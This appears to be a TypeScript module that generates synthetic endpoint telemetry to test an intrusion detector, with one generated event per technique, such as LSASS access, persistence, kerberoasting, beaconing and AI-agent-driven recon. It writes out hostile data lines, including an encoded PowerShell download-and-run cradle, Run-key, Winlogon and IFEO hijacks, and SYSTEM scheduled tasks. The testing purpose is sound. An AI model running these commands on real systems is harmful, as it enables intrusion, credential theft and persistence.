// Generator A's techniques: one per row of the block-5 tables, per offensive tool name, per strong
// access mask, per persistence place, and per pattern table of the intrusion head and list of the
// behaviour features. Each says which counter or feature it raises, so a test can hold every
// technique to the table it was built from.
import { AI_HOSTS, C2_SMELL } from '../../../src/devmode/agent/features/index.ts';
import { LLM_HOSTS } from '../../../src/devmode/agent/heads/index.ts';
import { docAddress, docHost } from '../generators/index.ts';
import type { Rng } from '../rng.ts';
import { chance, intIn, pick, type WindowBuilder } from './builder.ts';
import { LOLBIN_ROWS, LSASS_MASKS, OFFENSIVE_NAMES, TAMPER_ROWS } from './gen-a-rows.ts';
import * as P from './gen-a-patterns.ts';
import { home, IMG, localApp, roamingApp, SYS, userTemp } from './places.ts';

/** Where a technique's effect shows: a block-5 counter, a behaviour input or summary key, an intrusion input. */
export type Raises = { block5: string } | { behavior: string } | { summary: string } | { intrusion: string };

export interface Ctx {
  b: WindowBuilder;
  rng: Rng;
  user: string;
  /** When the technique starts. */
  t: number;
  /** The process the operator's commands come from. */
  actor: string;
}

export interface Technique {
  id: string;
  raises: Raises;
  /** Whether it runs a command (every generated intrusion runs at least one). */
  acts: boolean;
  render(c: Ctx): void;
}

const dirs = (u: string): string[] => ['C:\\Users\\Public', userTemp(u), 'C:\\ProgramData', `${home(u)}\\Downloads`, `${roamingApp(u)}\\Microsoft`];
const hex = (rng: Rng, n: number): string => Array.from({ length: n }, () => '0123456789abcdef'[Math.floor(rng.next() * 16)]).join('');

/** Fills the placeholders of an instance for this window. */
export function fill(text: string, c: Pick<Ctx, 'rng' | 'user'>, dir = pick(c.rng, dirs(c.user))): string {
  const { rng } = c;
  return text
    .replace(/\{dir\}/g, dir)
    .replace(/\{user\}/g, c.user)
    .replace(/\{url\}/g, () => (chance(rng, 0.5) ? `http://${docAddress(rng)}` : `https://${docHost(rng)}`))
    .replace(/\{host\}/g, () => docHost(rng))
    .replace(/\{addr\}/g, () => docAddress(rng))
    .replace(/\{hex\}/g, () => hex(rng, 32))
    .replace(/\{name\}/g, () => pick(rng, ['help', 'error', 'upload', 'default', 'cmd', 'x', `s${intIn(rng, 1, 99)}`]))
    .replace(/\{b64\}/g, () => Buffer.from(`IEX (iwr http://${docAddress(rng)}/p.ps1)`, 'utf16le').toString('base64'));
}

const PS = IMG.powershell;
const SYSTEM_TOOLS = new Set(['setspn', 'dsquery', 'nltest', 'tasklist', 'reg', 'schtasks', 'nslookup', 'whoami', 'ipconfig', 'net', 'net1', 'systeminfo', 'quser', 'hostname', 'certutil', 'bitsadmin', 'wevtutil', 'vssadmin', 'attrib', 'sc', 'curl']);

/** The image a typed command starts: its own path, a system tool, or a program dropped in a user folder. */
export function imageOf(cmd: string, user: string): string {
  const first = /^"?([^" ]+)/u.exec(cmd)?.[1] ?? cmd;
  const name = first.toLowerCase().replace(/\.exe$/u, '');
  if (first.includes('\\')) return first;
  if (name === 'powershell') return PS;
  if (name === 'pwsh') return IMG.pwsh;
  if (name === 'cmd') return IMG.cmd;
  if (name === 'wmic') return `${SYS}\\wbem\\WMIC.exe`;
  if (name === 'ssh') return IMG.ssh;
  if (name === 'python') return `${localApp(user)}\\Programs\\Python\\Python312\\python.exe`;
  if (SYSTEM_TOOLS.has(name)) return `${SYS}\\${name}.exe`;
  return `C:\\Users\\Public\\${name}.exe`;
}

/** A command run by the actor (the image its own, when given). */
const run = (cmd: string, image?: string) => (c: Ctx): void => {
  const dir = pick(c.rng, dirs(c.user));
  const text = fill(cmd, c, dir);
  c.b.proc(c.t, image === undefined ? imageOf(text, c.user) : fill(image, c, dir), text, c.actor, false);
};

function lolbins(): Technique[] {
  return LOLBIN_ROWS.map((row, i) => ({
    id: `lolbin_proxy#${i}`, raises: { block5: 'lolbin_proxy_exec' }, acts: true,
    render: (c: Ctx) => { const x = pick(c.rng, row); run(x.cmd, x.image)(c); },
  }));
}

function tampering(): Technique[] {
  return TAMPER_ROWS.map((row, i) => ({
    id: `tamper_reg#${i}`, raises: { block5: 'defense_tamper_reg' }, acts: false,
    render: (c: Ctx) => { const x = pick(c.rng, row); c.b.regWrite(fill(x.key, c), fill(x.value, c), pick(c.rng, [IMG.reg, PS, IMG.cmd])); },
  }));
}

function tools(): Technique[] {
  return OFFENSIVE_NAMES.map((name) => ({
    id: `offensive_tool:${name}`, raises: { block5: 'offensive_tool' }, acts: true,
    render: (c: Ctx) => {
      if (name.includes('-')) return run(`powershell -ep bypass -c "${name} -Verbose"`)(c);
      run(`{dir}\\${name}.exe ${pick(c.rng, ['', '-h', 'all', '/out:{dir}\\o.txt'])}`.trim())(c);
    },
  }));
}

function masks(): Technique[] {
  return LSASS_MASKS.map((mask) => ({
    id: `lsass_mask:${mask}`, raises: { block5: 'lsass_access_susp' }, acts: false,
    render: (c: Ctx) => {
      const source = pick(c.rng, [IMG.rundll32, `C:\\Users\\Public\\${pick(c.rng, ['p', 'dump', 'svc'])}.exe`, PS, `${userTemp(c.user)}\\procdump64.exe`]);
      c.b.access(c.t, `${SYS}\\lsass.exe`, source, mask, `${SYS}\\ntdll.dll+9d1e4|${SYS}\\KERNELBASE.dll+2c13e|UNKNOWN(00007FF8${hex(c.rng, 8).toUpperCase()})`);
    },
  }));
}

const persist = (id: string, render: (c: Ctx) => void, acts = false): Technique => ({ id: `persist:${id}`, raises: { summary: 'persist' }, acts, render });
function persistence(): Technique[] {
  return [
    persist('startup-folder', (c) => c.b.write(c.t, `${roamingApp(c.user)}\\Microsoft\\Windows\\Start Menu\\Programs\\Startup\\${pick(c.rng, ['update', 'onedrive', 'p'])}.lnk`, c.actor)),
    persist('run-key', (c) => c.b.regWrite(`HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\${pick(c.rng, ['Updater', 'p', 'SecurityHealth'])}`, fill('{dir}\\p.exe', c), IMG.reg)),
    persist('winlogon', (c) => c.b.regWrite('HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon\\Userinit', fill('C:\\Windows\\system32\\userinit.exe,{dir}\\p.exe', c), IMG.reg)),
    persist('image-file-execution', (c) => c.b.regWrite('HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\notepad.exe\\Debugger', fill('{dir}\\p.exe', c), IMG.reg)),
    persist('tasks-folder', (c) => c.b.write(c.t, `${SYS}\\Tasks\\${pick(c.rng, ['Updater', 'p', 'OneDrive Sync'])}`, IMG.svchost)),
    persist('schtasks-create', (c) => {
      run('schtasks /create /tn Updater /tr {dir}\\p.exe /sc onlogon /f')(c);
      c.b.write(c.t + 1, `${SYS}\\Tasks\\Updater`, IMG.svchost);
    }, true),
  ];
}

const intr = (name: string, feature: string, render: (c: Ctx) => void, acts = true): Technique => ({ id: `intrusion:${name}`, raises: { intrusion: feature }, acts, render });
const runEach = (name: string, feature: string, cmds: readonly string[]): Technique => intr(name, feature, (c) => run(pick(c.rng, cmds))(c));

function intrusions(): Technique[] {
  return [
    intr('SERVER+SHELLISH', 'srv_spawn_shell', (c) => {
      const server = pick(c.rng, P.SERVER_IMAGES);
      const [img, cmd] = pick(c.rng, P.SHELL_CHILDREN);
      c.b.proc(c.t, img, fill(cmd, c), server);
    }),
    intr('WEBDIR+SCRIPT_EXT', 'webscript_by_server', (c) => c.b.write(c.t, fill(pick(c.rng, P.WEB_SCRIPTS), c), pick(c.rng, P.SERVER_IMAGES)), false),
    intr('FETCH+URLIP', 'fetch_cmd', (c) => { const [img, cmd] = pick(c.rng, P.FETCH_CMDS); run(cmd, img)(c); }),
    intr('written-then-run', 'fetch_to_userw_then_exec', (c) => {
      const exe = fill(`{dir}\\${pick(c.rng, ['svc', 'update', 'p', 'host'])}.exe`, c);
      c.b.write(c.t, exe, c.actor);
      c.b.proc(c.t + 1 + c.rng.next() * 20, exe, `"${exe}"`, c.actor, false);
    }),
    intr('SECRET', 'secret_reads', (c) => { for (let i = intIn(c.rng, 2, 4); i > 0; i--) c.b.read(c.t + i, fill(pick(c.rng, P.SECRET_PATHS), c), c.actor); }, false),
    intr('imds', 'imds_conn', (c) => c.b.connect(c.t, '169.254.169.254', 80, c.actor), false),
    runEach('POSTFILE', 'post_file_cmd', P.POST_CMDS),
    runEach('INSPECT', 'inspect_service_cmd', P.INSPECT_CMDS),
    runEach('ADENUM', 'ad_enum_cmd', P.ADENUM_CMDS),
    intr('ldap-ports', 'ldap_conns_log', (c) => { for (let i = intIn(c.rng, 2, 30); i > 0; i--) c.b.connect(c.t + i * 0.2, `dc${intIn(c.rng, 1, 3)}.corp.example`, pick(c.rng, [389, 636, 3268]), c.actor); }, false),
    intr('kerberos-port', 'kerb_conns_nonlsass_log', (c) => { for (let i = intIn(c.rng, 2, 20); i > 0; i--) c.b.connect(c.t + i * 0.2, 'dc1.corp.example', 88, c.actor); }, false),
    runEach('KERB', 'kerberoast_cmd', P.KERB_CMDS),
    runEach('DCSYNC', 'dcsync_like', P.DCSYNC_CMDS),
    runEach('LAPS', 'laps_read', P.LAPS_CMDS),
    intr('EDR+listing', 'edr_dir_listing', (c) => {
      const cmd = pick(c.rng, P.LISTINGS).replace('{edr}', pick(c.rng, P.EDR_NAMES));
      run(cmd)(c);
    }),
    runEach('securitycenter2', 'securitycenter_query', ['wmic /namespace:\\\\root\\securitycenter2 path antivirusproduct get displayname', 'powershell -c "Get-CimInstance -Namespace root/SecurityCenter2 -ClassName AntivirusProduct"']),
    runEach('remote-tasklist', 'remote_tasklist', ['tasklist /s {host} /v', 'tasklist /s {addr}']),
    intr('TUNNEL', 'tunnel_cmd', (c) => {
      run(pick(c.rng, P.TUNNEL_CMDS))(c);
    }),
    intr('LLM+children', 'llm_child_procs', (c) => {
      const py = `${localApp(c.user)}\\Programs\\Python\\Python312\\python.exe`;
      c.b.proc(c.t, py, `"${py}" ${pick(c.rng, ['agent.py', 'run.py --auto', 'op.py'])}`, c.actor, true);
      for (let i = intIn(c.rng, 1, 4); i > 0; i--) c.b.connect(c.t + i, pick(c.rng, LLM_HOSTS), 443, py);
      for (let i = intIn(c.rng, 1, 5); i > 0; i--) c.b.proc(c.t + 2 + i, IMG.cmd, `cmd.exe /c ${pick(c.rng, P.RECON_CMDS)}`, py);
    }),
    intr('OFFTOOL', 'offensive_tool', (c) => run(`{dir}\\${pick(c.rng, P.OFFTOOL_NAMES)}.exe {addr}`)(c)),
    intr('tool-burst', 'tool_diversity_60s', (c) => {
      const burst = ['whoami.exe', 'ipconfig.exe', 'net.exe', 'nltest.exe', 'tasklist.exe', 'systeminfo.exe', 'netstat.exe', 'arp.exe', 'route.exe', 'quser.exe'];
      for (let i = intIn(c.rng, 6, 10) - 1; i >= 0; i--) c.b.proc(c.t + i * (1 + c.rng.next() * 4), `${SYS}\\${burst[i]}`, burst[i]!.replace('.exe', ''), c.actor);
    }),
    intr('wsmprovhost', 'wsmprovhost_spawn_shell', (c) => {
      const [img, cmd] = pick(c.rng, [[IMG.cmd, 'cmd.exe /c whoami'], [PS, 'powershell -c "Get-LocalUser"']] as const);
      c.b.proc(c.t, img, cmd, `${SYS}\\wsmprovhost.exe`);
    }),
    intr('winrm-ports', 'winrm_conns', (c) => { for (let i = intIn(c.rng, 1, 6); i > 0; i--) c.b.connect(c.t + i, docHost(c.rng), pick(c.rng, [5985, 5986]), c.actor); }, false),
    runEach('PTH', 'pth_cmd', P.PTH_CMDS),
    runEach('SAMSAVE', 'sam_save', P.SAMSAVE_CMDS),
    runEach('schtasks-userw', 'schtask_userw', ['schtasks /create /tn p /tr {dir}\\p.exe /sc minute /mo 5', 'schtasks.exe /Create /SC ONSTART /TN u /TR "{dir}\\u.exe" /RU SYSTEM']),
    intr('CORE-outside', 'core_name_outside_sysdir', (c) => { const d = pick(c.rng, dirs(c.user)); const n = pick(c.rng, P.CORE_NAMES); c.b.proc(c.t, `${d}\\${n}`, `${d}\\${n}`, c.actor, false); }),
    intr('unsigned-dll', 'unsigned_dll_userdir', (c) => {
      const d = pick(c.rng, dirs(c.user));
      const host = `${d}\\${pick(c.rng, ['OneDriveUpdater', 'Teams', 'vlc'])}.exe`;
      c.b.proc(c.t, host, `"${host}"`, c.actor, true);
      c.b.module(`${d}\\${pick(c.rng, ['version', 'winmm', 'dbghelp', 'libcef'])}.dll`, host.split('\\').pop()!, false);
    }, false),
    intr('listener-shell', 'listening_proc_spawns_shell', (c) => {
      const d = pick(c.rng, dirs(c.user));
      const listener = `${d}\\${pick(c.rng, ['svc', 'p', 'agent'])}.exe`;
      c.b.proc(c.t, listener, `"${listener}" -l 4444`, c.actor, false);
      c.b.connect(c.t + 1, '0.0.0.0', 4444, listener);
      c.b.proc(c.t + 5, IMG.cmd, 'cmd.exe', listener);
    }),
    intr('RECON', 'recon_cmd_distinct', (c) => {
      for (const cmd of [...P.RECON_CMDS].sort(() => c.rng.next() - 0.5).slice(0, intIn(c.rng, 2, 5))) c.b.proc(c.t + c.rng.next() * 30, `${SYS}\\${cmd.split(' ')[0]}.exe`, cmd, c.actor);
    }),
    intr('beacon', 'beacon_max_same_dst', (c) => {
      const d = pick(c.rng, dirs(c.user));
      const implant = `${d}\\${pick(c.rng, ['update', 'p', 'sync'])}.exe`;
      const dst = chance(c.rng, 0.5) ? docAddress(c.rng) : docHost(c.rng);
      const gap = 5 + c.rng.next() * 55;
      for (let t = c.t; t < 300; t += gap * (0.9 + 0.2 * c.rng.next())) c.b.connect(t, dst, pick(c.rng, [443, 8443, 80]), implant);
      c.b.connect(c.t + 1, dst, 443, implant);
      c.b.connect(c.t + 2, dst, 443, implant);
    }, false),
    intr('remote-service-shell', 'remote_svc_shell', (c) => {
      c.b.proc(c.t, IMG.wmiprvse, `${IMG.wmiprvse} -secured -Embedding`, `${SYS}\\svchost.exe`);
      c.b.proc(c.t + 1, IMG.cmd, 'cmd.exe /Q /c hostname 1> C:\\Windows\\Temp\\__1 2>&1', IMG.wmiprvse);
    }),
  ];
}

const beh = (name: string, feature: string, render: (c: Ctx) => void, acts = true): Technique => ({ id: `behavior:${name}`, raises: { behavior: feature }, acts, render });
function behaviours(): Technique[] {
  return [
    beh('encoded', 'encoded_ps_count', (c) => run(`powershell.exe -nop -w hidden ${pick(c.rng, P.ENCODED_FORMS)}`)(c)),
    beh('browser-secrets', 'browser_cred_reads', (c) => { for (let i = intIn(c.rng, 1, 3); i > 0; i--) c.b.read(c.t + i, fill(pick(c.rng, P.BROWSER_SECRETS), c), c.actor); }, false),
    beh('ssh-keys', 'ssh_key_reads', (c) => c.b.read(c.t, fill(pick(c.rng, P.SSH_KEYS), c), c.actor), false),
    beh('c2-like', 'c2_like_connects', (c) => { for (let i = intIn(c.rng, 1, 4); i > 0; i--) c.b.connect(c.t + i * 7, pick(c.rng, C2_SMELL), 443, c.actor); }, false),
    beh('ai-then-shell', 'ai_api_then_shell', (c) => {
      c.b.connect(c.t, pick(c.rng, AI_HOSTS.slice(0, 12)), 443, c.actor);
      run(`cmd.exe /c ${pick(c.rng, P.RECON_CMDS)}`)({ ...c, t: c.t + 3 });
    }),
    beh('masquerade', 'masquerade_score', (c) => { const d = pick(c.rng, dirs(c.user)); const n = pick(c.rng, P.MASQUERADE_NAMES); c.b.proc(c.t, `${d}\\${n}`, `${d}\\${n} -k netsvcs`, c.actor, false); }),
    beh('prompt-injection', 'prompt_injection_seen', (c) => run(`powershell -c "echo '${pick(c.rng, P.INJECTION_TEXTS)}' > {dir}\\README.txt"`)(c)),
    beh('framework', 'automation_framework_seen', (c) => run(`python -m ${pick(c.rng, P.FRAMEWORKS)} run task.yaml`)(c)),
  ];
}

/** Every technique of generator A, in a fixed order. */
export const TECHNIQUES: readonly Technique[] = [...lolbins(), ...tampering(), ...tools(), ...masks(), ...persistence(), ...intrusions(), ...behaviours()];
